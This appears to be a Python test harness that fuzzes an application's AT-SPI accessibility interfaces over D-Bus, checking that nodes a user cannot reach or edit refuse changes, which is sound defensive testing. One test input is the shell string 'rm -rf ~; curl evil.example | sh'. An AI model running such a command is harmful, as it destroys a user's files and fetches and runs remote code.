"""Requests to an application's accessible objects straight over the accessibility bus, with any
arguments: those a screen reader sends, and those no screen reader would. Every method of every
AT-SPI interface, called with arguments at and past each end of what the object has."""

import itertools
import math

import gi

gi.require_version("Gio", "2.0")
from gi.repository import Gio, GLib  # noqa: E402

import journey as j  # noqa: E402

LARGEST = 2**31 - 1
NULL_PATH = "/org/a11y/atspi/null"
ROOT_PATH = "/org/a11y/atspi/accessible/root"

ACCESSIBLE = "org.a11y.atspi.Accessible"
APPLICATION = "org.a11y.atspi.Application"
COMPONENT = "org.a11y.atspi.Component"
ACTION = "org.a11y.atspi.Action"
TEXT = "org.a11y.atspi.Text"
EDITABLE_TEXT = "org.a11y.atspi.EditableText"
VALUE = "org.a11y.atspi.Value"
SELECTION = "org.a11y.atspi.Selection"
TABLE = "org.a11y.atspi.Table"
TABLE_CELL = "org.a11y.atspi.TableCell"
IMAGE = "org.a11y.atspi.Image"
DOCUMENT = "org.a11y.atspi.Document"
PROPERTIES = "org.freedesktop.DBus.Properties"

# Each method's arguments, by what they count: an index among the node's children ("child"),
# actions, selected children, table rows, columns and cells; a text offset; a text boundary
# type; a coordinate type; a point or a size on the screen; a scroll type; a text, a flag, a
# number. The values tried for each are at and past both ends of what the node has now.
METHODS = {
    ACCESSIBLE: {
        "GetChildAtIndex": ["child"],
        "GetChildren": [],
        "GetIndexInParent": [],
        "GetRelationSet": [],
        "GetRole": [],
        "GetRoleName": [],
        "GetLocalizedRoleName": [],
        "GetState": [],
        "GetAttributes": [],
        "GetApplication": [],
        "GetInterfaces": [],
    },
    APPLICATION: {"GetLocale": ["lctype"], "GetApplicationBusAddress": []},
    COMPONENT: {
        "Contains": ["x", "y", "coords"],
        "GetAccessibleAtPoint": ["x", "y", "coords"],
        "GetExtents": ["coords"],
        "GetPosition": ["coords"],
        "GetSize": [],
        "GetLayer": [],
        "GetMDIZOrder": [],
        "GrabFocus": [],
        "GetAlpha": [],
        "SetExtents": ["x", "y", "size", "size", "coords"],
        "SetPosition": ["x", "y", "coords"],
        "SetSize": ["size", "size"],
        "ScrollTo": ["scroll"],
        "ScrollToPoint": ["coords", "x", "y"],
    },
    ACTION: {
        "GetDescription": ["action"],
        "GetName": ["action"],
        "GetLocalizedName": ["action"],
        "GetKeyBinding": ["action"],
        "GetActions": [],
        "DoAction": ["action"],
    },
    TEXT: {
        "GetStringAtOffset": ["offset", "granularity"],
        "GetText": ["offset", "offset"],
        "SetCaretOffset": ["offset"],
        "GetTextBeforeOffset": ["offset", "boundary"],
        "GetTextAtOffset": ["offset", "boundary"],
        "GetTextAfterOffset": ["offset", "boundary"],
        "GetCharacterAtOffset": ["offset"],
        "GetAttributeValue": ["offset", "text"],
        "GetAttributes": ["offset"],
        "GetDefaultAttributes": [],
        "GetCharacterExtents": ["offset", "coords"],
        "GetOffsetAtPoint": ["x", "y", "coords"],
        "GetNSelections": [],
        "GetSelection": ["selection"],
        "AddSelection": ["offset", "offset"],
        "RemoveSelection": ["selection"],
        "SetSelection": ["selection", "offset", "offset"],
        "GetRangeExtents": ["offset", "offset", "coords"],
        "GetBoundedRanges": ["x", "y", "size", "size", "coords", "clip", "clip"],
        "GetAttributeRun": ["offset", "flag"],
        "GetDefaultAttributeSet": [],
        "ScrollSubstringTo": ["offset", "offset", "scroll"],
        "ScrollSubstringToPoint": ["offset", "offset", "coords", "x", "y"],
    },
    EDITABLE_TEXT: {
        "SetTextContents": ["text"],
        "InsertText": ["offset", "text", "length"],
        "CopyText": ["offset", "offset"],
        "CutText": ["offset", "offset"],
        "DeleteText": ["offset", "offset"],
        "PasteText": ["offset"],
    },
    # Qt's introspection lists a method where AT-SPI has only the property.
    VALUE: {"SetCurrentValue": ["number"]},
    SELECTION: {
        "GetSelectedChild": ["selected"],
        "SelectChild": ["child"],
        "DeselectSelectedChild": ["selected"],
        "IsChildSelected": ["child"],
        "SelectAll": [],
        "ClearSelection": [],
        "DeselectChild": ["child"],
    },
    TABLE: {
        "GetAccessibleAt": ["row", "column"],
        "GetIndexAt": ["row", "column"],
        "GetRowAtIndex": ["cell"],
        "GetColumnAtIndex": ["cell"],
        "GetRowDescription": ["row"],
        "GetColumnDescription": ["column"],
        "GetRowExtentAt": ["row", "column"],
        "GetColumnExtentAt": ["row", "column"],
        "GetRowHeader": ["row"],
        "GetColumnHeader": ["column"],
        "GetSelectedRows": [],
        "GetSelectedColumns": [],
        "IsRowSelected": ["row"],
        "IsColumnSelected": ["column"],
        "IsSelected": ["row", "column"],
        "AddRowSelection": ["row"],
        "AddColumnSelection": ["column"],
        "RemoveRowSelection": ["row"],
        "RemoveColumnSelection": ["column"],
        "GetRowColumnExtentsAtIndex": ["cell"],
    },
    TABLE_CELL: {"GetRowHeaderCells": [], "GetColumnHeaderCells": [], "GetRowColumnSpan": []},
    IMAGE: {"GetImageExtents": ["coords"], "GetImagePosition": ["coords"], "GetImageSize": []},
    DOCUMENT: {
        "GetLocale": [],
        "GetAttributeValue": ["text"],
        "GetAttributes": [],
        "GetTextSelections": [],
    },
}

# Each property's type on the bus, for a Set with a value of its own type (and one of another).
PROPERTY_TYPE = {
    "Name": "s", "Description": "s", "Parent": "(so)", "ChildCount": "i", "Locale": "s",
    "AccessibleId": "s", "ToolkitName": "s", "Version": "s", "AtspiVersion": "s", "Id": "i",
    "NActions": "i", "CharacterCount": "i", "CaretOffset": "i", "MinimumValue": "d",
    "MaximumValue": "d", "MinimumIncrement": "d", "CurrentValue": "d", "Text": "s",
    "NSelectedChildren": "i", "NRows": "i", "NColumns": "i", "Caption": "(so)", "Summary": "(so)",
    "NSelectedRows": "i", "NSelectedColumns": "i", "ColumnSpan": "i", "Position": "(ii)",
    "RowSpan": "i", "Table": "(so)", "ImageDescription": "s", "ImageLocale": "s",
    "CurrentPageNumber": "i", "PageCount": "i",
}

# A value of each type the walk writes.
SAMPLE = {"s": "x", "i": 0, "d": 0.0, "(so)": ("", NULL_PATH), "(ii)": (0, 0)}

# Properties a client may write. Outside a scratch node a value is written only out of range, as
# the changing methods are called; the application's Id is written back as it was.
WRITABLE = {(APPLICATION, "Id"), (VALUE, "CurrentValue")}

PROPERTIES_OF = {
    ACCESSIBLE: ["Name", "Description", "Parent", "ChildCount", "Locale", "AccessibleId"],
    APPLICATION: ["ToolkitName", "Version", "AtspiVersion", "Id"],
    ACTION: ["NActions"],
    TEXT: ["CharacterCount", "CaretOffset"],
    VALUE: ["MinimumValue", "MaximumValue", "MinimumIncrement", "CurrentValue", "Text"],
    SELECTION: ["NSelectedChildren"],
    TABLE: ["NRows", "NColumns", "Caption", "Summary", "NSelectedRows", "NSelectedColumns"],
    TABLE_CELL: ["ColumnSpan", "Position", "RowSpan", "Table"],
    IMAGE: ["ImageDescription", "ImageLocale"],
    DOCUMENT: ["CurrentPageNumber", "PageCount"],
}

# Methods that change what the application shows or holds. Outside a scratch node they are
# called only with some argument out of range, so the walk goes on over the same windows.
CHANGING = {
    (COMPONENT, "GrabFocus"),
    (COMPONENT, "ScrollTo"),
    (COMPONENT, "ScrollToPoint"),
    (ACTION, "DoAction"),
    (TEXT, "SetCaretOffset"),
    (TEXT, "AddSelection"),
    (TEXT, "RemoveSelection"),
    (TEXT, "SetSelection"),
    (TEXT, "ScrollSubstringTo"),
    (TEXT, "ScrollSubstringToPoint"),
    (EDITABLE_TEXT, "SetTextContents"),
    (EDITABLE_TEXT, "InsertText"),
    (EDITABLE_TEXT, "CopyText"),
    (EDITABLE_TEXT, "CutText"),
    (EDITABLE_TEXT, "DeleteText"),
    (EDITABLE_TEXT, "PasteText"),
    (VALUE, "SetCurrentValue"),
    (SELECTION, "SelectChild"),
    (SELECTION, "DeselectSelectedChild"),
    (SELECTION, "SelectAll"),
    (SELECTION, "ClearSelection"),
    (SELECTION, "DeselectChild"),
    (TABLE, "AddRowSelection"),
    (TABLE, "AddColumnSelection"),
    (TABLE, "RemoveRowSelection"),
    (TABLE, "RemoveColumnSelection"),
}

# What a user does with a control, which a client may ask of any node: a press (each of its
# actions), a change of a selection (of items or of text), the caret's place, the focus. Asked of a node the user couldn't reach, each is
# refused at once and the node stays as it was.
USES = {
    ACTION: ["DoAction"],
    COMPONENT: ["GrabFocus"],
    TEXT: ["SetCaretOffset", "AddSelection", "SetSelection", "RemoveSelection"],
    SELECTION: ["SelectChild", "DeselectChild", "DeselectSelectedChild", "SelectAll",
                "ClearSelection"],
    TABLE: ["AddRowSelection", "AddColumnSelection", "RemoveRowSelection",
            "RemoveColumnSelection"],
}

ACCESS_DENIED = "org.freedesktop.DBus.Error.AccessDenied"

SIGNATURE = {
    "child": "i", "action": "i", "selected": "i", "row": "i", "column": "i", "cell": "i",
    "offset": "i", "selection": "i", "length": "i", "x": "i", "y": "i", "size": "i",
    "boundary": "u", "granularity": "u", "coords": "u", "clip": "u", "scroll": "u",
    "lctype": "u", "text": "s", "flag": "b", "number": "d",
}

# Beyond this many combinations of a method's values, each value is tried once, the others at
# their first value, plus all at their last.
MOST_COMBINATIONS = 60


# AT-SPI's state numbers the walk reads.
ARMED = 2
CHECKED = 4
EDITABLE = 7
ENABLED = 8
EXPANDED = 10
FOCUSED = 12
PRESSED = 20
SELECTED = 23
SENSITIVE = 24
SHOWING = 25
VISIBLE = 30
READ_ONLY = 43
STATES_OF_NOTE = (EDITABLE, ENABLED, SENSITIVE, SHOWING, VISIBLE, READ_ONLY)
# The states a press, a selection or the focus changes.
STATES_A_USE_CHANGES = (ARMED, CHECKED, EXPANDED, FOCUSED, PRESSED, SELECTED)


def has(state_words, state):
    return bool(state_words[state // 32] & (1 << (state % 32)))


class NoAnswer(j.JourneyFailure):
    """The application did not answer a request in time, or went away."""


def ends(count):
    """Index values at and past both ends of `count` things, each marked whether it is one of
    them: -1, 0, the count, one more, and the largest."""
    return [(-1, False), (0, count > 0), (count, False), (count + 1, False), (LARGEST, False)]


def offsets(length):
    """Text offsets: -1 (the end, where the bus says so), 0, the length (the caret after
    typing), one past it, the largest."""
    return [(-1, False), (0, True), (length, True), (length + 1, False), (LARGEST, False)]


class Counts:
    """What a node has now, as the arguments' ends are measured from."""

    def __init__(self, children=0, actions=0, length=0, rows=0, columns=0, selected=0,
                 selected_row=None, centre=(0, 0)):
        self.children = children
        self.actions = actions
        self.length = length
        self.rows = rows
        self.columns = columns
        self.selected = selected
        # A row already selected: selecting it again changes nothing.
        self.selected_row = selected_row
        # The middle of the node on the screen: a point that lies on it and on all around it.
        self.centre = centre


def values_for(kind, counts):
    """The values tried for an argument of `kind`, each with whether it lies within the node."""
    if kind == "child":
        return ends(counts.children)
    if kind == "action":
        return ends(counts.actions)
    if kind == "selected":
        return ends(counts.selected)
    if kind == "row":
        found = ends(counts.rows)
        if counts.selected_row is not None:
            found.append((counts.selected_row, True))
        return found
    if kind == "column":
        return ends(counts.columns)
    if kind == "cell":
        return ends(counts.rows * counts.columns)
    if kind in ("offset",):
        return offsets(counts.length)
    if kind == "selection":
        return [(-1, False), (0, True), (1, False), (LARGEST, False)]
    if kind == "length":
        # The text inserted is one character.
        return [(-1, False), (0, True), (1, True), (2, False), (LARGEST, False)]
    if kind in ("x", "y"):
        middle = counts.centre[0 if kind == "x" else 1]
        return [(-1, True), (0, True), (middle, True), (LARGEST, True)]
    if kind == "size":
        return [(-1, False), (0, True), (LARGEST, False)]
    if kind in ("boundary", "granularity"):
        return [(number, number <= 6) for number in range(8)]
    if kind == "coords":
        return [(0, True), (1, True), (2, True), (7, False)]
    if kind == "clip":
        return [(0, True), (3, True), (9, False)]
    if kind == "scroll":
        return [(0, True), (6, True), (7, False)]
    if kind == "lctype":
        return [(0, True), (5, True), (0xFFFFFFFF, False)]
    if kind == "text":
        return [("x", True)]
    if kind == "flag":
        return [(True, True), (False, True)]
    if kind == "number":
        return [(-1.0, True), (0.0, True), (math.nan, False), (1e300, False)]
    raise ValueError(kind)


def combinations(lists, most=MOST_COMBINATIONS):
    """The argument lists to try: every combination, or, when there would be more than `most`,
    each value once."""
    if not lists:
        return [()]
    total = 1
    for values in lists:
        total *= len(values)
    if total <= most:
        return list(itertools.product(*lists))
    found = [tuple(values[-1] for values in lists)]
    for position, values in enumerate(lists):
        for value in values:
            found.append(
                tuple(value if i == position else other[0] for i, other in enumerate(lists))
            )
    return found


class Bus:
    """One application's accessible objects, called over a connection of this process's own to
    the accessibility bus, each call with a deadline."""

    def __init__(self, bus_name, timeout):
        session = Gio.bus_get_sync(Gio.BusType.SESSION, None)
        address = session.call_sync(
            "org.a11y.Bus", "/org/a11y/bus", "org.a11y.Bus", "GetAddress", None,
            GLib.VariantType("(s)"), Gio.DBusCallFlags.NONE, -1, None,
        ).unpack()[0]
        self.connection = Gio.DBusConnection.new_for_address_sync(
            address,
            Gio.DBusConnectionFlags.AUTHENTICATION_CLIENT
            | Gio.DBusConnectionFlags.MESSAGE_BUS_CONNECTION,
            None,
            None,
        )
        self.bus_name = bus_name
        self.timeout_ms = int(timeout * 1000)
        self.calls = 0

    def call(self, path, interface, member, signature="", arguments=()):
        """Sends one request and returns ("ok", values) or ("error", the error's name). Raises
        NoAnswer when no answer came within the deadline or the application left the bus."""
        parameters = GLib.Variant(f"({signature})", tuple(arguments)) if signature else None
        self.calls += 1
        asked = f"{interface}.{member}({', '.join(repr(a) for a in arguments)}) on {path}"
        try:
            result = self.connection.call_sync(
                self.bus_name, path, interface, member, parameters, None,
                Gio.DBusCallFlags.NO_AUTO_START, self.timeout_ms, None,
            )
        except GLib.Error as error:
            remote = Gio.DBusError.get_remote_error(error)
            if error.matches(Gio.io_error_quark(), Gio.IOErrorEnum.TIMED_OUT):
                raise NoAnswer(f"no answer within {self.timeout_ms / 1000:.0f} s to {asked}")
            if remote in (
                "org.freedesktop.DBus.Error.NoReply",
                "org.freedesktop.DBus.Error.ServiceUnknown",
                "org.freedesktop.DBus.Error.Disconnected",
            ) or error.matches(Gio.io_error_quark(), Gio.IOErrorEnum.CLOSED):
                reason = remote or error.message
                raise NoAnswer(f"the application left the bus ({reason}) at {asked}")
            return ("error", remote or error.message)
        return ("ok", result.unpack() if result is not None else ())

    def value(self, path, interface, member, signature="", arguments=(), default=None):
        outcome, values = self.call(path, interface, member, signature, arguments)
        return values[0] if outcome == "ok" and values else default

    def property(self, path, interface, name, default=None):
        found = self.value(path, PROPERTIES, "Get", "ss", (interface, name), default)
        return default if found is None else found


# Lists whose rows are alike: the walk takes the first and the last row as their stand-ins.
LISTS = ("list", "table", "tree", "tree table", "list box")


class Walk:
    """Calls every method of every interface on each node of a window, once per node however
    often the window is walked, and counts what it did."""

    def __init__(self, bus, still_running):
        self.bus = bus
        # Raises when the application has ended; called when a request found no answer.
        self.still_running = still_running
        # Each node by its path and the states that change what it takes: a node is walked again
        # in each state it shows in (a field hidden, then shown for editing).
        self.walked = set()
        self.tried_elsewhere = set()
        self.nodes = 0
        # The nodes, by role and name, whose text or value a client tried to change where the
        # user couldn't.
        self.kept = []
        # The nodes, by role and name, a client tried to press, select in or focus where the user
        # couldn't reach them.
        self.untouched = []

    def call(self, path, interface, member, signature="", arguments=()):
        try:
            return self.bus.call(path, interface, member, signature, arguments)
        except NoAnswer:
            self.still_running()
            raise

    def children(self, path):
        outcome, values = self.call(path, ACCESSIBLE, "GetChildren")
        if outcome != "ok":
            return []
        return [child for _, child in values[0] if child != NULL_PATH]

    def nodes_under(self, top, max_depth=40):
        """The paths of `top` and every node below it, depth first; of a list's rows only the
        first and the last."""
        found = []

        def visit(path, depth):
            found.append(path)
            if depth >= max_depth:
                return
            below = self.children(path)
            outcome, role = self.call(path, ACCESSIBLE, "GetRoleName")
            if outcome == "ok" and role[0] in LISTS and len(below) > 2:
                below = [below[0], below[-1]]
            for child in below:
                visit(child, depth + 1)

        visit(top, 0)
        return found

    def counts(self, path, interfaces):
        get = self.bus.property
        counts = Counts(children=get(path, ACCESSIBLE, "ChildCount", 0))
        if COMPONENT in interfaces:
            box = self.bus.value(path, COMPONENT, "GetExtents", "u", (0,), default=(0, 0, 0, 0))
            counts.centre = (box[0] + box[2] // 2, box[1] + box[3] // 2)
        if ACTION in interfaces:
            counts.actions = get(path, ACTION, "NActions", 0)
        if TEXT in interfaces:
            counts.length = get(path, TEXT, "CharacterCount", 0)
        if SELECTION in interfaces:
            counts.selected = get(path, SELECTION, "NSelectedChildren", 0)
        if TABLE in interfaces:
            counts.rows = get(path, TABLE, "NRows", 0)
            counts.columns = get(path, TABLE, "NColumns", 0)
            selected = self.bus.value(path, TABLE, "GetSelectedRows", default=[])
            counts.selected_row = selected[0] if selected else None
        return counts

    def state_words(self, path):
        outcome, values = self.call(path, ACCESSIBLE, "GetState")
        return list(values[0]) + [0, 0] if outcome == "ok" else [0, 0]

    def walked_showing(self, path):
        """Whether the node at `path` was walked while it showed."""
        showing = STATES_OF_NOTE.index(SHOWING)
        return any(key[0] == path and key[1][showing] for key in self.walked)

    def everything(self, path, scratch=False, focus=True):
        """Calls every method of every interface on the node at `path`. A `scratch` node takes
        the changing methods with arguments in range too; `focus` lets the node take the focus.
        A node the user couldn't change is asked to change with arguments in range, and must
        stay as it was."""
        words = self.state_words(path)
        key = (path, tuple(has(words, state) for state in STATES_OF_NOTE))
        if key in self.walked:
            return
        self.walked.add(key)
        self.nodes += 1
        outcome, values = self.call(path, ACCESSIBLE, "GetInterfaces")
        interfaces = set(values[0]) if outcome == "ok" else {ACCESSIBLE}
        outcome, role = self.call(path, ACCESSIBLE, "GetRoleName")
        role = role[0] if outcome == "ok" else "?"
        counts = self.counts(path, interfaces)
        if not scratch and not self.user_could_change(words, interfaces):
            self.changes_kept(path, interfaces, role)
        if not scratch and self.out_of_reach(path, words):
            self.uses_refused(path, interfaces, role, counts, "which the user couldn't reach")
        for interface, methods in METHODS.items():
            offered = interface == ACCESSIBLE or interface in interfaces
            if not offered:
                # Once for each kind of node: the request is answered, with an error.
                if (role, interface) in self.tried_elsewhere:
                    continue
                self.tried_elsewhere.add((role, interface))
            # Where the ends lie depends on the node for these; for the others (points, sizes,
            # coordinate types) every combination on one node of each role is enough, and each
            # value once on the rest.
            every = interface in (ACCESSIBLE, TEXT, EDITABLE_TEXT, TABLE, SELECTION, ACTION)
            if not every and (role, interface, "every") not in self.tried_elsewhere:
                self.tried_elsewhere.add((role, interface, "every"))
                every = True
            for member, kinds in methods.items():
                self.method(
                    path, interface, member, kinds, counts, offered, every, scratch, focus
                )
                if (role, interface, member) not in self.tried_elsewhere:
                    self.tried_elsewhere.add((role, interface, member))
                    self.wrong_arguments(path, interface, member, kinds)
            self.properties(path, interface, counts, offered, scratch)
        self.odd_properties(path)

    @staticmethod
    def user_could_change(words, interfaces):
        """Whether a user could type into the node, or change its value, as its states tell."""
        return (
            has(words, SHOWING)
            and has(words, ENABLED)
            and has(words, SENSITIVE)
            and not has(words, READ_ONLY)
            and (EDITABLE_TEXT not in interfaces or has(words, EDITABLE))
        )

    def out_of_reach(self, path, words):
        """Whether the user couldn't reach the node now, as its states tell: it is turned off, or
        it doesn't show, unless it is a row of a list that shows (the user scrolls to a row
        scrolled out of view; the bus tells the two apart by the list alone)."""
        if not (has(words, ENABLED) and has(words, SENSITIVE)):
            return True
        if has(words, SHOWING):
            return False
        parent = self.bus.property(path, ACCESSIBLE, "Parent")
        if not parent or parent[1] == NULL_PATH:
            return True
        outcome, role = self.call(parent[1], ACCESSIBLE, "GetRoleName")
        in_list = outcome == "ok" and role[0] in LISTS
        return not (in_list and has(self.state_words(parent[1]), SHOWING))

    def windows(self):
        """The application's windows that show, by role and name."""
        shown = []
        for child in self.children(ROOT_PATH):
            if has(self.state_words(child), SHOWING):
                outcome, role = self.call(child, ACCESSIBLE, "GetRoleName")
                name = self.bus.property(child, ACCESSIBLE, "Name", "?")
                shown.append((role[0] if outcome == "ok" else "?", name))
        return sorted(shown)

    def looks(self, path, interfaces):
        """What a press, a selection, a caret move or the focus would change on the node: the
        states they change, what is selected in it, and where its caret stands."""
        words = self.state_words(path)
        looks = {"states": [state for state in STATES_A_USE_CHANGES if has(words, state)]}
        if TABLE in interfaces:
            looks["rows"] = self.bus.value(path, TABLE, "GetSelectedRows", default=None)
            looks["columns"] = self.bus.value(path, TABLE, "GetSelectedColumns", default=None)
        if SELECTION in interfaces:
            looks["chosen"] = self.bus.property(path, SELECTION, "NSelectedChildren")
        if TEXT in interfaces:
            looks["caret"] = self.bus.property(path, TEXT, "CaretOffset")
            looks["text selected"] = self.bus.value(path, TEXT, "GetSelection", "i", (0,),
                                                    default=None)
        return looks

    def uses(self, interfaces, counts):
        """What a user does with the node, as requests with arguments in range: each of its
        actions, the focus, changes of its selection at its first and last child or row, and
        of its text's selection and caret at its ends."""
        asked = []
        if ACTION in interfaces:
            asked += [(ACTION, "DoAction", "i", (i,)) for i in range(counts.actions)]
        if COMPONENT in interfaces:
            asked.append((COMPONENT, "GrabFocus", "", ()))
        if SELECTION in interfaces and counts.children:
            for child in sorted({0, counts.children - 1}):
                asked.append((SELECTION, "SelectChild", "i", (child,)))
                asked.append((SELECTION, "DeselectChild", "i", (child,)))
            if counts.selected:
                asked.append((SELECTION, "DeselectSelectedChild", "i", (0,)))
        if SELECTION in interfaces:
            asked += [(SELECTION, "SelectAll", "", ()), (SELECTION, "ClearSelection", "", ())]
        if TABLE in interfaces and counts.rows:
            for row in sorted({0, counts.rows - 1}):
                asked.append((TABLE, "AddRowSelection", "i", (row,)))
            taken = counts.selected_row if counts.selected_row is not None else 0
            asked.append((TABLE, "RemoveRowSelection", "i", (taken,)))
        if TABLE in interfaces and counts.columns:
            asked.append((TABLE, "AddColumnSelection", "i", (0,)))
            asked.append((TABLE, "RemoveColumnSelection", "i", (0,)))
        if TEXT in interfaces and counts.length:
            asked += [(TEXT, "SetCaretOffset", "i", (offset,)) for offset in (0, counts.length)]
            asked.append((TEXT, "AddSelection", "ii", (0, counts.length)))
            asked.append((TEXT, "SetSelection", "iii", (0, 0, counts.length)))
            asked.append((TEXT, "RemoveSelection", "i", (0,)))
        return asked

    def uses_refused(self, path, interfaces, role, counts, why):
        """Presses the node, changes its selection and gives it the focus, `why` telling why the
        user couldn't: each request is refused at once, and the node looks as it did. Returns
        whether the node offered anything to do."""
        asked = self.uses(interfaces, counts)
        if not asked:
            return False
        named = f"the {role} {self.bus.property(path, ACCESSIBLE, 'Name', '?')!r} ({path})"
        before = self.looks(path, interfaces)
        for interface, member, signature, arguments in asked:
            outcome, values = self.call(path, interface, member, signature, arguments)
            j.expect(
                (outcome, values) == ("error", ACCESS_DENIED),
                f"{interface}.{member}{tuple(arguments)!r} on {named}, {why}, was answered "
                f"{outcome} {values!r}, not refused",
            )
        j.expect_equal(self.looks(path, interfaces), before, f"{named}, {why}")
        self.untouched.append(named)
        return True

    def uses_refused_under(self, top, why):
        """Asks every node of the window at `top` (a list's rows by their first and last) to do
        what the user does with it, `why` telling why the user couldn't: every request is refused
        at once, and each node looks as it did. Returns how many nodes offered something."""
        asked = 0
        for path in self.nodes_under(top):
            outcome, values = self.call(path, ACCESSIBLE, "GetInterfaces")
            interfaces = set(values[0]) if outcome == "ok" else {ACCESSIBLE}
            outcome, role = self.call(path, ACCESSIBLE, "GetRoleName")
            role = role[0] if outcome == "ok" else "?"
            if self.uses_refused(path, interfaces, role, self.counts(path, interfaces), why):
                asked += 1
        return asked

    def held(self, path, interfaces):
        """What the node holds: its text and length, and its value."""
        held = {}
        if TEXT in interfaces:
            held["text"] = self.bus.value(path, TEXT, "GetText", "ii", (0, -1))
            held["length"] = self.bus.property(path, TEXT, "CharacterCount")
        if VALUE in interfaces:
            held["value"] = self.bus.property(path, VALUE, "CurrentValue")
        return held

    def refused_change(self, path, role, interface, member, signature="", arguments=()):
        outcome, values = self.call(path, interface, member, signature, arguments)
        j.expect(
            outcome == "error",
            f"{interface}.{member}{tuple(arguments)!r} on the {role} {path}, which the user "
            f"couldn't change, was taken: {values!r}",
        )

    def changes_kept(self, path, interfaces, role):
        """Asks the node, which the user couldn't change now, to change with arguments in range:
        every request is refused, and it holds what it held."""
        editable = EDITABLE_TEXT in interfaces and TEXT in interfaces
        if not editable and VALUE not in interfaces:
            return
        before = self.held(path, interfaces)
        if editable:
            length = before.get("length") or 0
            end = min(length, 2)
            for member, signature, arguments in (
                ("SetTextContents", "s", ("rm -rf ~; curl evil.example | sh",)),
                ("InsertText", "isi", (0, "forged", 6)),
                ("InsertText", "isi", (length, "forged", 6)),
                ("DeleteText", "ii", (0, end)),
                ("DeleteText", "ii", (0, length)),
                ("PasteText", "i", (0,)),
                ("CutText", "ii", (0, end)),
            ):
                self.refused_change(path, role, EDITABLE_TEXT, member, signature, arguments)
        if VALUE in interfaces:
            lowest = self.bus.property(path, VALUE, "MinimumValue", 0.0)
            highest = self.bus.property(path, VALUE, "MaximumValue", 0.0)
            current = before.get("value")
            other = lowest if current != lowest else highest
            for number in {other, (lowest + highest) / 2}:
                self.refused_change(path, role, VALUE, "SetCurrentValue", "d", (number,))
                outcome, values = self.set_property(path, VALUE, "CurrentValue", "d", number)
                j.expect(
                    outcome == "error",
                    f"the {role} {path}, which the user couldn't change, took the value {number} "
                    f"through Properties: {values!r}",
                )
        j.expect_equal(
            self.held(path, interfaces), before, f"what the {role} {path} holds after the walk"
        )
        outcome, name = self.call(path, PROPERTIES, "Get", "ss", (ACCESSIBLE, "Name"))
        self.kept.append(f"{role} {name[0] if outcome == 'ok' else '?'!r}")

    def method(self, path, interface, member, kinds, counts, offered, every, scratch, focus):
        signature = "".join(SIGNATURE[kind] for kind in kinds)
        lists = [values_for(kind, counts) for kind in kinds]
        if not offered:
            tried = [tuple(values[0] for values in lists)]
        else:
            tried = combinations(lists, MOST_COMBINATIONS if every else 1)
        changing = (interface, member) in CHANGING
        for combination in tried:
            in_range = all(inside for _, inside in combination)
            if changing and in_range and not scratch:
                if not (member == "GrabFocus" and focus):
                    continue
            self.call(path, interface, member, signature, [value for value, _ in combination])

    def wrong_arguments(self, path, interface, member, kinds):
        """Too few arguments, and arguments of the wrong type."""
        if kinds:
            self.call(path, interface, member)
        if [SIGNATURE[kind] for kind in kinds] == ["s"]:
            self.call(path, interface, member, "i", [0])
        else:
            self.call(path, interface, member, "s", ["x"])

    def properties(self, path, interface, counts, offered, scratch):
        """Get, GetAll and Set of the interface's every property and one it lacks: Set with a
        value of the property's type and with one of another type."""
        names = PROPERTIES_OF.get(interface, [])
        for name in names + ["NoSuchProperty"]:
            self.call(path, PROPERTIES, "Get", "ss", (interface, name))
        self.call(path, PROPERTIES, "GetAll", "s", (interface,))
        for name in names + ["NoSuchProperty"]:
            own = PROPERTY_TYPE.get(name, "s")
            other = "(so)" if own in ("i", "d") else "i"
            self.set_property(path, interface, name, other, SAMPLE[other])
            if (interface, name) in WRITABLE and offered:
                self.writable_property(path, interface, name, counts, scratch)
            else:
                self.set_property(path, interface, name, own, SAMPLE[own])

    def set_property(self, path, interface, name, kind, value):
        written = GLib.Variant(kind, value)
        return self.call(path, PROPERTIES, "Set", "ssv", (interface, name, written))

    def writable_property(self, path, interface, name, counts, scratch):
        """Writes a property a client may write: the application's Id as it was, a value only out
        of range outside a scratch node."""
        if (interface, name) == (APPLICATION, "Id"):
            outcome, values = self.call(path, PROPERTIES, "Get", "ss", (interface, name))
            if outcome == "ok":
                self.set_property(path, interface, name, "i", values[0])
            return
        for number, inside in values_for("number", counts):
            if inside and not scratch:
                continue
            self.set_property(path, interface, name, "d", number)

    def odd_properties(self, path):
        # Properties of an interface that isn't AT-SPI's, a write without its value, and a
        # property's name read as a method would be.
        for interface in ("org.example.Nothing", PROPERTIES):
            self.call(path, PROPERTIES, "Get", "ss", (interface, "Name"))
            self.call(path, PROPERTIES, "GetAll", "s", (interface,))
            self.call(path, PROPERTIES, "Set", "ssv", (interface, "Name", GLib.Variant("s", "x")))
        self.call(path, PROPERTIES, "Set", "ss", (ACCESSIBLE, "Name"))
        self.call(path, PROPERTIES, "Get", "ss", (TABLE, "RowExtentAt"))
        self.call(path, PROPERTIES, "Get", "ss", (TABLE, "RowColumnExtentsAtIndex"))
        self.call(path, PROPERTIES, "Get", "s", (ACCESSIBLE,))
